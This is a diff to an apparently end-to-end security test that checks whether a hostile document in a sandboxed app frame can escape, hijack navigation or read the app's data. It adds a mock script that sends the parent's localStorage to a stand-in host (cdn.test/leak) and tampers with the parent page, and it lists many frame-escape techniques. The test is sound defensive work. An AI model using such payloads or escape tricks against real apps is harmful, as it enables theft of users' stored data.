@@ -1,18 +1,28 @@
 // A packaged document that tries every way out of the view: each attack runs in a fresh app, and
-// afterwards the app's tab is still the app with its stack, no window opened but the one new tab
-// for a page of another origin, and no page of another origin ever loaded into the frame.
+// afterwards the app's tab is still the app with its stack, address, history, storage and page as
+// they were, no window opened but the one new tab for a page of another origin, no page of
+// another origin ever loaded into the frame, and no second start of the app sent anything.
 import assert from 'node:assert/strict';
-import { readFileSync } from 'node:fs';
+import { existsSync, readFileSync } from 'node:fs';
 import { join } from 'node:path';
 import { describe, it } from 'node:test';
 
-import { withFrameHook } from '../scripts/sync-web-assets.mjs';
+import { documentCopy } from '../scripts/sync-web-assets.mjs';
 
-import { appUrl, heading, openApp, ROOT, visible } from './harness.mjs';
+import { chromium } from 'playwright-core';
+
+import { appUrl, BUILDER_ORIGIN, findChromium, heading, openApp, ROOT, SENTRY_ORIGIN, visible } from './harness.mjs';
 
 const RECIPE = '/custompage_1700000200_00000000d1';
 const TITLE = 'Hostile Links';
 const EVIL = 'https://evil.test';
+/** Where a document's external script comes from: it tries to read and restyle the app. */
+const CDN = 'https://cdn.test';
+const STEAL = `
+  try { fetch('${CDN}/leak?' + encodeURIComponent(JSON.stringify(Object.entries(parent.localStorage)))); } catch (e) {}
+  try { parent.document.body.style.background = 'red'; } catch (e) {}
+  try { top.localStorage.setItem('stolen', 'yes'); } catch (e) {}
+`;
 const FIXTURES = join(ROOT, 'e2e/fixtures/hostile');
 
 const frameOf = (page) => visible(page.locator('iframe[data-testid="content-webview"]'));
@@ -22,17 +32,25 @@ async function openHostile() {
   const baseUrl = appUrl('hostile');
   const app = await openApp({ baseUrl, path: RECIPE });
   const { page, context } = app;
+  const seen = { tabs: [], framed: [], dialogs: 0, leaks: [] };
   await context.route(`${baseUrl}/packaged/downloaded_assets${RECIPE}/**`, (route) => {
-    const name = new URL(route.request().url()).pathname.split('/').pop();
-    const body = readFileSync(join(FIXTURES, name), 'latin1');
-    // As the build serves them, but for the one document that shows what happens without it.
-    const served = name.startsWith('unhooked') ? body : withFrameHook(body);
-    return route.fulfill({ contentType: 'text/html', body: Buffer.from(served, 'latin1') });
+    const name = decodeURIComponent(new URL(route.request().url()).pathname.split('/').pop());
+    const file = join(FIXTURES, name);
+    // A path with no fixture is the server's to answer (its fallback is the app itself).
+    if (!existsSync(file)) return route.fallback();
+    const body = readFileSync(file);
+    if (name.endsWith('.js')) return route.fulfill({ contentType: 'text/javascript', body });
+    // As the build serves them, but for the documents that show what happens without it.
+    const served = name.startsWith('unhooked') ? body : documentCopy(body);
+    return route.fulfill({ contentType: 'text/html', body: served });
   });
   await context.route(`${EVIL}/**`, (route) =>
     route.fulfill({ contentType: 'text/html', body: '<!doctype html><title>Elsewhere</title><h1>Elsewhere</h1>' }),
   );
-  const seen = { tabs: [], framed: [], dialogs: 0 };
+  await context.route(`${CDN}/**`, (route) => {
+    if (route.request().url().includes('/leak')) seen.leaks.push(route.request().url());
+    return route.fulfill({ contentType: 'text/javascript', body: STEAL });
+  });
   context.on('page', (tab) => seen.tabs.push(tab));
   page.on('dialog', (dialog) => {
     seen.dialogs += 1;
@@ -51,14 +69,24 @@ async function openHostile() {
   return { ...app, baseUrl, seen };
 }
 
-function documentPath(page, name) {
-  return page.waitForFunction(
-    (end) =>
-      [...document.querySelectorAll('iframe[data-testid="content-webview"]')].some(
-        (f) => f.offsetParent !== null && f.contentWindow?.location.pathname.endsWith(end),
-      ),
-    name,
-  );
+/** The address of the document the visible view shows (its frame is of another origin). */
+async function shownDocument(page) {
+  const frame = await frameOf(page).elementHandle({ timeout: 5000 });
+  return (await frame.contentFrame())?.url() ?? '';
+}
+
+/** Waits for the view to show a document whose address ends in `name` (or one of `name`s). */
+async function documentPath(page, name) {
+  const names = [name].flat();
+  const end = Date.now() + 10_000;
+  for (
+    let shown = await shownDocument(page);
+    !names.some((n) => shown.endsWith(n));
+    shown = await shownDocument(page)
+  ) {
+    if (Date.now() > end) throw new Error(`the view shows ${shown}, not ${names}`);
+    await page.waitForTimeout(50);
+  }
 }
 
 const inDocument = (page) => frameOf(page).contentFrame();
@@ -67,6 +95,13 @@ const tap =
   (selector, where = inDocument) =>
   (page) =>
     where(page).locator(selector).click();
+/** A tap by the pointer alone, for a document that stops answering right after it. */
+const tapAt = (selector) => async (page) => {
+  const target = inDocument(page).locator(selector);
+  await target.scrollIntoViewIfNeeded();
+  const box = await target.boundingBox();
+  await page.mouse.click(box.x + box.width / 2, box.y + box.height / 2);
+};
 
 // What each attack must end in: the document stays, a new tab for the outside page, About
 // opens on top, or the error page replaces the document. A document the attack opened in the view
@@ -75,7 +110,7 @@ const stays = { outcome: 'stays' };
 const tab = (path) => ({ outcome: 'stays', tab: path });
 const about = { outcome: 'about' };
 const errorPage = { outcome: 'error page', document: 'error_page.html' };
-const staysOn = (document) => ({ ...stays, document });
+const staysOn = (document, text) => ({ ...stays, document, text });
 const aboutOver = (document) => ({ ...about, document });
 
 const ATTACKS = [
@@ -90,18 +125,22 @@ const ATTACKS = [
   ['a form under <base target="_blank">', tap('#form-outside-go'), tab('/form?q=soup')],
   ['a form to the app scheme with formtarget="_blank"', tap('#form-app-go'), stays],
   ['open() on the document window', tap('#open-outside'), tab('/open')],
-  ['open() taken from a freshly made inner frame', tap('#fresh-frame-open'), tab('/fresh-frame')],
-  ['open() of an inner frame', tap('#frames-open'), tab('/frames')],
+  // A frame inside has an origin of its own: its window has no open() to call.
+  ['open() taken from a freshly made inner frame', tap('#fresh-frame-open'), stays],
+  ['open() of an inner frame', tap('#frames-open'), stays],
   ['document.open() with a URL', tap('#document-open'), stays],
   ['top.location', tap('#top-location'), stays],
   ['parent.location', tap('#parent-location'), stays],
-  ['location assignment', tap('#location'), tab('/self')],
+  // A script's own move cannot be watched in a frame of another origin: the frame policy stops
+  // it, and the document that was showing shows again.
+  ['location assignment', tap('#location'), stays],
   ['a meta refresh long after the tap', tap('#meta-refresh'), { ...stays, wait: 7000 }],
   ['target="_top" in an inner frame', tap('#inner-top', inInner), tab('/inner')],
   ['an inner frame moving itself to another origin', tap('#inner-self', inInner), tab('/inner-self')],
-  ['a document that moves away while it loads', tap('#early'), staysOn('early.html')],
-  ['a document that opens an app link while it loads', tap('#early-app'), aboutOver('early-app.html')],
-  ['a timer set while the document loads', tap('#early-timer'), aboutOver('early-timer.html')],
+  // A document that leaves again each time it is shown has failed to load.
+  ['a document that moves away while it loads', tap('#early'), errorPage],
+  ['a document that opens an app link while it loads', tap('#early-app'), errorPage],
+  ['a timer set while the document loads', tap('#early-timer'), errorPage],
   ['a meta refresh at once to an app link', tap('#early-refresh'), aboutOver('early-refresh.html')],
   ['a meta refresh at once to another origin', tap('#early-refresh-outside'), staysOn('early-refresh-outside.html')],
   ['open() while the document loads', tap('#early-open'), staysOn('early-open.html')],
@@ -111,12 +150,38 @@ const ATTACKS = [
   ['a javascript: link', tap('#script-link'), stays],
   ['an app link with a second "://"', tap('#app-about-x'), about],
   ['open() of an app link as written', tap('#open-app'), about],
-  ['location assignment to an app link', tap('#location-app'), about],
+  ['location assignment to an app link', tap('#location-app'), stays],
   ['a meta refresh to an app link', tap('#meta-refresh-app'), about],
   ['target="_top" to an app link in an inner frame', tap('#inner-app', inInner), about],
+  ['frames, objects and embeds of another origin', tap('#embeds'), staysOn('embeds.html')],
+  ['a script that never ends', tap('#loop'), staysOn('loop.html')],
+  ['a loop from a timer after a tap', tapAt('#timer-loop'), stays],
+  ['parent.open()', tap('#parent-open'), stays],
+  ['parent.alert()', tap('#parent-alert'), stays],
+  ['parent.eval', tap('#parent-eval'), stays],
+  ['new parent.Function', tap('#parent-function'), stays],
+  ["a script put into the app's page", tap('#parent-script'), stays],
+  ['the sandbox lifted and the frame reloaded', tap('#unsandbox'), stays],
+  ['parent.history.pushState', tap('#parent-push'), stays],
+  ["an external script reaching for the app's storage and page", tap('#external-script'), stays],
+  ['a service worker', tap('#service-worker'), stays],
+  ['50 history entries through the prototype', tap('#prototype-push'), staysOn('index.html#p49')],
+  ['history entries from a frame a script makes', tap('#inner-push'), stays],
+  // Whether the error page comes first or the app's step back over the entries (which shows the
+  // frame's document of that step) is a race; the history is the app's either way.
+  ['history entries from an unprepared document', tap('#unhooked-push'), staysOn(['index.html', 'error_page.html'])],
+  ['a link to a missing path the host answers with the app', tap('#missing-path'), errorPage],
+  ['a frame of a missing path the host answers with the app', tap('#missing-frame'), stays],
+  ['a mistyped app scheme', tap('#mistyped-scheme'), errorPage],
+  ['a link to about://x', tap('#about-x'), errorPage],
+  ['a link to About:Blank', tap('#about-blank-case'), errorPage],
+  ['the hook of the next document replaced', tap('#hook-replace'), aboutOver('early-form.html')],
+  ['a UTF-16 document', tap('#utf16'), staysOn('utf16.html', 'Crème brûlée')],
+  ['a charset declared late', tap('#late-charset'), staysOn('late-charset.html', 'Recipe №5')],
+  ['fullscreen', tap('#fullscreen'), stays],
 ];
 
-describe('a hostile packaged document', () => {
+describe('a hostile packaged document', { concurrency: 2 }, () => {
   for (const [name, attack, expected] of ATTACKS) {
     it(`cannot leave the view with ${name}`, async () => {
       const app = await openHostile();
@@ -124,6 +189,8 @@ describe('a hostile packaged document', () => {
       try {
         await inInner(page).locator('#inner-top').waitFor();
         const appAddress = page.url();
+        const before = await appState(page);
+        const launches = app.requests.pings.length;
         await attack(page);
         if (expected.tab) {
           await assert.doesNotReject(() => waitUntil(() => seen.tabs.length > 0), 'the outside page opens in a tab');
@@ -147,6 +214,24 @@ describe('a hostile packaged document', () => {
           'nothing of another origin loaded into the frame',
         );
         assert.equal(seen.dialogs, 0, 'no dialogs');
+        assert.deepEqual(seen.leaks, [], "nothing of the app's storage sent");
+        assert.equal(app.requests.pings.length, launches, 'no second start of the app pinged');
+        // The app takes a document's entries out of its history within moments.
+        const entries = expected.outcome === 'about' ? before.entries + 1 : before.entries;
+        await assert.doesNotReject(
+          () => page.waitForFunction((n) => history.length === n, entries, { timeout: 5000 }),
+          "the app's history as it was",
+        );
+        const after = await appState(page);
+        assert.deepEqual(after.storage, before.storage, "the app's storage as it was");
+        assert.deepEqual(
+          { ...after, storage: undefined },
+          { ...before, entries, storage: undefined },
+          "the app's page as it was",
+        );
+        if (expected.text) {
+          assert.equal(await inDocument(page).locator('h1').innerText(), expected.text, 'the text as written');
+        }
 
         if (expected.outcome === 'about') {
           await heading(page, 'About').waitFor();
@@ -185,9 +270,7 @@ describe('a hostile packaged document', () => {
       const entries = await page.evaluate(() => history.length);
       const doc = inDocument(page);
       await doc.locator('#fragment').click();
-      await page.waitForFunction(() =>
-        [...document.querySelectorAll('iframe')].some((f) => f.contentWindow?.location.hash === '#far'),
-      );
+      await documentPath(page, 'index.html#far');
       assert.ok((await doc.locator('html').evaluate((h) => h.ownerDocument.defaultView.scrollY)) > 1000);
       await doc.locator('#push-state').click();
       assert.equal(await page.evaluate(() => history.length), entries);
@@ -199,6 +282,56 @@ describe('a hostile packaged document', () => {
     }
   });
 });
+
+describe('the app inside a frame', () => {
+  it('starts not at all: it shows, stores and sends nothing', async () => {
+    const baseUrl = appUrl('hostile');
+    const browser = await chromium.launch({ executablePath: findChromium() });
+    try {
+      const context = await browser.newContext();
+      const sent = [];
+      for (const origin of [BUILDER_ORIGIN, SENTRY_ORIGIN]) {
+        await context.route(`${origin}/**`, (route) => {
+          sent.push(route.request().url());
+          return route.fulfill({ status: 200, contentType: 'application/json', body: '{}' });
+        });
+      }
+      // The worst case: a page of the app's own origin that frames it with no sandbox at all.
+      await context.route(`${baseUrl}/framer.html`, (route) =>
+        route.fulfill({
+          contentType: 'text/html',
+          body: '<!doctype html><iframe src="/" width="400" height="800"></iframe>',
+        }),
+      );
+      const page = await context.newPage();
+      const errors = [];
+      page.on('pageerror', (error) => errors.push(error.message));
+      await page.goto(`${baseUrl}/framer.html`);
+      const framed = await (await page.locator('iframe').elementHandle()).contentFrame();
+      // The app's script has run once the page it came in is empty.
+      await framed.waitForFunction(
+        () => document.readyState === 'complete' && !document.documentElement.hasChildNodes(),
+      );
+      assert.deepEqual(await page.evaluate(() => Object.keys(localStorage)), [], 'nothing stored');
+      assert.deepEqual(sent, [], 'nothing sent');
+      assert.deepEqual(errors, []);
+    } finally {
+      await browser.close();
+    }
+  });
+});
+
+/** What a document must not change in the app's tab. */
+async function appState(page) {
+  await page.waitForFunction(() => document.readyState === 'complete');
+  return page.evaluate(async () => ({
+    storage: Object.entries(localStorage).sort(),
+    entries: history.length,
+    background: document.body.style.background,
+    fullscreen: document.fullscreenElement !== null,
+    serviceWorkers: (await navigator.serviceWorker?.getRegistrations())?.length ?? 0,
+  }));
+}
 
 async function waitUntil(condition, timeout = 5000) {
   const end = Date.now() + timeout;
